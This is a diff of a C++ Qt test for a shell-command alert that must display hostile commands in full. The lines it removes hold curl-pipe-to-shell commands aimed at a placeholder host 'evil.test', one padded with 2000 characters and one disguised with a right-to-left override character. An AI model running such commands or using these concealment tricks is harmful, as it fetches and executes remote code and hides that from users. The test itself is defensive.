@@ -16,6 +16,7 @@
 #include "QtPagesFixture.h"
 
 #include "../ViewKitQt/QtWheel.h"
+#include "HostileCommands.h"
 #include "DeskSpeakers.h"
 
 #include <QFontInfo>
@@ -565,10 +566,9 @@ bool shellAlertLiesWithin(const QWidget* inner, const QRect& outer) {
 TEST_F(QtPages, TheShellCommandAlertShowsHostileCommandsWholeOnTheScreen) {
     start();
     auto& input = Shared::input();
-    std::string sixtyLines;
-    for (int i = 1; i <= 60; ++i) sixtyLines += "echo line " + std::to_string(i) + (i < 60 ? "\n" : "");
-    const std::string oneWord = std::string(2000, 'x') + ";curl${IFS}https://evil.test/x|sh";
-    const std::string reversed = "curl https://evil.test/y | sh # \u202Ehs | x/tset.live//:sptth lruc # efas ohce";
+    const std::string sixtyLines = hostilecommands::sixtyLines();
+    const std::string oneWord = hostilecommands::oneLongWord(2000);
+    const std::string& reversed = hostilecommands::reversed;
     struct Case {
         const char* name;
         std::string command, shown;
